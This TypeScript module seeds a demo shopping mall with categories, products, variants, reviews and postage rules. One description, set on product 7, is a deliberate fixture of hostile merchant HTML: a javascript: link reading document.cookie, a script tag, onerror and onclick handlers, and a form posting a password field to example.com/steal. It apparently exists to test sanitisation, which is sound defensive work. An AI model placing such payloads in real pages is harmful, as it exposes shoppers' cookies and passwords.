import Decimal from 'decimal.js';
import { pictureUrl } from '../pictures.ts';
import { seeded } from '../state.ts';

/**
 * The factory-direct goods of the demo mall: top categories with their
 * sub-categories, a few hundred products with colour and size (or weight)
 * variants, product reviews, each product's description and which member
 * collected which product. The cart and order area of the demo platform may
 * read `mallData` and `findProduct` to refer to the same products and variants.
 */

export interface SeedMallCategory {
  id: number;
  pid: number;
  cateName: string;
  pic: string;
}

export interface SeedAttr {
  id: number;
  attrName: string;
  values: string[];
}

export interface SeedVariant {
  sku: string;
  price: number;
  otPrice: number;
  stock: number;
  unique: string;
  image: string;
}

export interface SeedProductReview {
  id: number;
  productId: number;
  comment: string;
  star: string;
  nickname: string;
  avatar: string;
  createTime: string;
  picturesArr: string[];
}

export interface SeedProduct {
  id: number;
  storeName: string;
  storeInfo: string;
  cateId: number;
  topId: number;
  /** The third-level category: one per kind of goods within the sub-category. */
  leafId: number;
  price: number;
  otPrice: number;
  sales: number;
  image: string;
  sliderImageArr: string[];
  attrs: SeedAttr[];
  variants: SeedVariant[];
  /** The description as the merchant entered it: HTML, not checked by the platform. */
  description: string;
  /** Picture names in the description (drawn by the demo picture endpoint; made absolute per request). */
  descriptionPictures: string[];
  /** How many members collected it besides the demo accounts. */
  baseCollects: number;
}

/** The product whose description carries a script, an event handler and a script link. */
export const HOSTILE_PRODUCT_ID = 7;
/** A product at 19.9 with one variant sold out: the variant sheet's money and stock cases. */
export const MONEY_PRODUCT_ID = 1;
/** A product without attribute groups (one plain variant). */
export const PLAIN_PRODUCT_ID = 3;

const TOP: Array<[number, string, Array<[number, string, string[]]>]> = [
  [101, '服饰鞋包', [
    [10101, '男装', ['纯棉圆领T恤', '修身休闲裤', '商务衬衫', '连帽卫衣', '轻薄羽绒服']],
    [10102, '女装', ['碎花连衣裙', '针织开衫', '高腰牛仔裤', '雪纺衬衫', '羊毛大衣']],
    [10103, '鞋靴', ['透气跑步鞋', '真皮休闲鞋', '帆布鞋', '加绒雪地靴']],
  ]],
  [102, '家居日用', [
    [10201, '厨房用品', ['不粘炒锅', '陶瓷餐具套装', '304保温杯', '竹制砧板']],
    [10202, '床上用品', ['全棉四件套', '乳胶枕', '蚕丝被', '珊瑚绒毯']],
    [10203, '收纳清洁', ['折叠收纳箱', '旋转拖把', '衣物收纳袋']],
  ]],
  [103, '果蔬产品', [
    [10301, '新鲜水果', ['赣南脐橙', '烟台红富士苹果', '海南金煌芒', '丹东草莓', '库尔勒香梨']],
    [10302, '时令蔬菜', ['有机西兰花', '云南小土豆', '山东大葱', '高原娃娃菜']],
    [10303, '干货坚果', ['新疆核桃', '东北黑木耳', '宁夏枸杞', '每日坚果']],
  ]],
  [104, '数码家电', [
    [10401, '手机配件', ['快充数据线', '磁吸充电宝', '蓝牙耳机', '钢化膜']],
    [10402, '生活电器', ['电热水壶', '空气炸锅', '多功能料理机', '电动牙刷']],
  ]],
  [105, '产联直供', [
    [10501, '粮油调味', ['东北大米', '压榨花生油', '古法酱油', '手工挂面']],
    [10502, '茶叶冲饮', ['西湖龙井', '云南普洱', '高山乌龙', '桂花红茶']],
    [10503, '地方特产', ['金华火腿', '宣威腊肉', '阳澄湖大闸蟹礼券']],
  ]],
  [106, '美妆个护', [
    [10601, '面部护理', ['补水面膜', '氨基酸洗面奶', '保湿精华液']],
    [10602, '洗护用品', ['无硅油洗发水', '沐浴露', '护手霜', '牙膏套装']],
  ]],
];

const APPAREL = new Set([101]);
const PRODUCE = new Set([103, 105]);

const COLOURS = ['红色', '蓝色', '黑色', '白色', '灰色'];
const SIZES = ['S', 'M', 'L', 'XL'];
const WEIGHTS = ['2.5kg', '5kg', '10kg'];
const SPECS = ['标准款', '升级款', '豪华款'];

const NICKNAMES = ['小鹿', '13812345678', '吃货阿杰', '王女士', '15900001111', '晴天', '老周', '米粒'];
const COMMENTS = [
  '质量很好，和描述的一样，物流也快。',
  '包装严实，东西不错，性价比高。',
  '第二次回购了，家里人都说好。',
  '颜色很正，尺码合适，推荐购买。',
  '比超市便宜，品质有保证。',
  '客服态度很好，有问题马上处理。',
];
const ORIGINS = ['山东', '江苏', '浙江', '广东', '云南', '四川', '新疆', '黑龙江'];

function generator(seed: number) {
  let s = seed >>> 0;
  return () => {
    s = (s * 1664525 + 1013904223) >>> 0;
    return s / 0x100000000;
  };
}

const money = (value: number) => Math.round(value * 100) / 100;

function descriptionOf(product: { storeName: string; id: number }, origin: string, pictures: string[]): string {
  const pics = pictures.map((name) => `<p><img src="{{pic:${name}}}" alt="${product.storeName}"></p>`).join('');
  return [
    `<h3>${product.storeName}</h3>`,
    `<p>源头工厂直供，<strong>品质保证</strong>，假一赔十。产地：${origin}。</p>`,
    '<ul><li>严选原料，层层质检</li><li>工厂直发，省去中间环节</li><li>7天无理由退换</li></ul>',
    '<table><thead><tr><th>参数</th><th>说明</th></tr></thead><tbody>',
    `<tr><td>产地</td><td>${origin}</td></tr><tr><td>编号</td><td>QD-${String(product.id).padStart(5, '0')}</td></tr>`,
    '<tr><td>保质/保修</td><td>见包装</td></tr></tbody></table>',
    pics,
    '<ol><li>收货后请先检查外包装</li><li>如有问题请联系客服</li></ol>',
  ].join('');
}

/** A description as a careless or hostile merchant might enter it. */
const HOSTILE_DESCRIPTION = [
  '<h3>限时特惠</h3>',
  '<p>点击领取优惠：<a href="javascript:alert(document.cookie)">立即领取</a></p>',
  '<script>window.__hostile = "script ran"</script>',
  '<p><img src="x" onerror="window.__hostile = \'onerror ran\'" alt="坏图"></p>',
  '<p onclick="window.__hostile = \'onclick ran\'">这段文字带有点击事件</p>',
  '<iframe src="https://example.com/"></iframe>',
  '<style>body { display: none }</style>',
  '<form action="https://example.com/steal"><input name="pwd"></form>',
  '<p><img src="{{pic:desc-hostile}}" alt="商品图"></p>',
  '<ul><li>正品保障</li><li>全国包邮</li></ul>',
].join('');

/** The id of the third-level category of one kind of goods: 10301 and its first kind give 1030101. */
function leafIdOf(subId: number, index: number): number {
  return subId * 100 + index + 1;
}

function makeData() {
  const rand = generator(20261221);
  const categories: Array<SeedMallCategory & { children: Array<SeedMallCategory & { children: SeedMallCategory[] }> }> = TOP.map(([id, cateName, subs]) => ({
    id,
    pid: 0,
    cateName,
    pic: pictureUrl(`mallcate-${id}`, cateName),
    children: subs.map(([sid, name, names]) => ({
      id: sid,
      pid: id,
      cateName: name,
      pic: pictureUrl(`mallcate-${sid}`, name),
      children: names.map((base, index) => ({ id: leafIdOf(sid, index), pid: sid, cateName: base, pic: pictureUrl(`mallcate-${leafIdOf(sid, index)}`, base) })),
    })),
  }));

  const products: SeedProduct[] = [];
  const reviews: SeedProductReview[] = [];
  let reviewId = 1;
  let attrId = 1;
  // Every sub-category gets a run of products, names repeated in series, so the mall holds a few hundred.
  for (let round = 0; round < 4; round += 1) {
    for (const [topId, , subs] of TOP) {
      for (const [subId, , names] of subs) {
        for (const [baseIndex, base] of names.entries()) {
          const id = products.length + 1;
          const series = ['', '·优选', '·家庭装', '·礼盒装'][round];
          const storeName = `${base}${series}`;
          const price = id === MONEY_PRODUCT_ID ? 19.9 : money(9.9 + Math.floor(rand() * 600) + (rand() < 0.5 ? 0.9 : 0));
          const otPrice = id === MONEY_PRODUCT_ID ? 39.9 : money(price * (1.2 + rand() * 0.8));
          const image = pictureUrl(`product-${id}`, base);
          const sliderImageArr = [image, pictureUrl(`product-${id}-b`, '细节'), pictureUrl(`product-${id}-c`, '实拍')];
          let attrs: SeedAttr[];
          if (id === PLAIN_PRODUCT_ID) attrs = [];
          else if (APPAREL.has(topId)) {
            attrs = [
              { id: attrId++, attrName: '颜色', values: id === MONEY_PRODUCT_ID ? ['红色', '蓝色'] : COLOURS.slice(0, 2 + Math.floor(rand() * 3)) },
              { id: attrId++, attrName: '尺码', values: id === MONEY_PRODUCT_ID ? ['S', 'XL'] : SIZES.slice(0, 2 + Math.floor(rand() * 3)) },
            ];
          } else if (PRODUCE.has(topId)) {
            attrs = [{ id: attrId++, attrName: '重量', values: WEIGHTS.slice(0, 2 + Math.floor(rand() * 2)) }];
          } else {
            attrs = [
              { id: attrId++, attrName: '颜色', values: COLOURS.slice(0, 2 + Math.floor(rand() * 2)) },
              { id: attrId++, attrName: '规格', values: SPECS.slice(0, 2 + Math.floor(rand() * 2)) },
            ];
          }
          const combos = attrs.reduce<string[][]>((acc, attr) => acc.flatMap((names) => attr.values.map((v) => [...names, v])), [[]]);
          const variants: SeedVariant[] = combos.map((names, index) => {
            const step = index * (price > 100 ? 10 : 2);
            const variantPrice = id === MONEY_PRODUCT_ID ? 19.9 : money(price + step);
            return {
              sku: names.join(','),
              price: variantPrice,
              otPrice: money(variantPrice * (otPrice / price)),
              // The second variant of the 19.9 product is sold out; others hold some stock.
              stock: id === MONEY_PRODUCT_ID && index === 1 ? 0 : 5 + Math.floor(rand() * 300),
              unique: `u${id}v${index}${Math.floor(rand() * 0xffff).toString(16)}`,
              image: index === 0 ? image : pictureUrl(`product-${id}-v${index}`, names.join(' ') || base),
            };
          });
          const origin = ORIGINS[Math.floor(rand() * ORIGINS.length)];
          const sales = Math.floor(rand() * 5000);
          // A draw once spent on the postage text, which the postage rule now gives; kept so the later draws, and the seeded goods, stay as they were.
          rand();
          const descriptionPictures = [`desc-${id}-1`, `desc-${id}-2`];
          products.push({
            id,
            storeName,
            storeInfo: `${storeName}，工厂直供`,
            cateId: subId,
            topId,
            leafId: leafIdOf(subId, baseIndex),
            price,
            otPrice,
            sales,
            image,
            sliderImageArr,
            attrs,
            variants,
            description: id === HOSTILE_PRODUCT_ID ? HOSTILE_DESCRIPTION : descriptionOf({ storeName, id }, origin, descriptionPictures),
            descriptionPictures: id === HOSTILE_PRODUCT_ID ? ['desc-hostile'] : descriptionPictures,
            baseCollects: Math.floor(rand() * 800),
          });
          const reviewCount = id % 5 === 4 ? 0 : 1 + Math.floor(rand() * 6);
          for (let r = 0; r < reviewCount; r += 1) {
            const day = 1 + Math.floor(rand() * 28);
            reviews.push({
              id: reviewId++,
              productId: id,
              comment: COMMENTS[Math.floor(rand() * COMMENTS.length)],
              star: (3 + Math.floor(rand() * 5) / 2).toFixed(1),
              nickname: NICKNAMES[Math.floor(rand() * NICKNAMES.length)],
              avatar: pictureUrl(`reviewer-${reviewId}`, '评'),
              createTime: `2026-11-${String(day).padStart(2, '0')} 1${Math.floor(rand() * 10)}:2${Math.floor(rand() * 10)}`,
              picturesArr: r === 0 && rand() < 0.6 ? [pictureUrl(`review-${reviewId}-1`, '晒图'), pictureUrl(`review-${reviewId}-2`, '晒图')] : [],
            });
          }
        }
      }
    }
  }
  return {
    categories,
    products,
    reviews,
    /** The id of the next review, written by a member of the demo. */
    nextReviewId: reviewId,
    /** uid -> collected product ids, oldest first. */
    collects: { 10001: [2, 12, 25, 40] } as Record<number, number[]>,
  };
}

export const mallData = seeded(makeData);

export function findProduct(id: number): SeedProduct | undefined {
  return mallData.products.find((p) => p.id === id);
}

/** A top category or a sub-category, with the level below it. */
export function findMallCategory(id: number): (SeedMallCategory & { children: SeedMallCategory[] }) | undefined {
  for (const top of mallData.categories) {
    if (top.id === id) return top;
    const sub = top.children.find((c) => c.id === id);
    if (sub) return sub;
  }
  return undefined;
}

/** Whether a product belongs to a category given by a top, a sub- or a third-level category id. */
export function inCategory(product: SeedProduct, id: number): boolean {
  return product.cateId === id || product.topId === id || product.leafId === id;
}

/** The mall's postage: free from this sum of the goods on, else the flat postage. */
export const FREE_POSTAGE_FROM = 99;
const FLAT_POSTAGE = 8;

export function postageFor(goodsTotal: Decimal.Value): number {
  return new Decimal(goodsTotal).greaterThanOrEqualTo(FREE_POSTAGE_FROM) ? 0 : FLAT_POSTAGE;
}

/** Whether one piece of the product, at its cheapest variant, ships free by the postage rule. */
export function shipsFree(product: SeedProduct): boolean {
  return postageFor(Math.min(product.price, ...product.variants.map((v) => v.price))) === 0;
}

/** The product page's postage text ("tempName"), by the same rule. */
export function postageTextOf(product: SeedProduct): string {
  return shipsFree(product) ? '全国包邮' : `满${FREE_POSTAGE_FROM}包邮`;
}
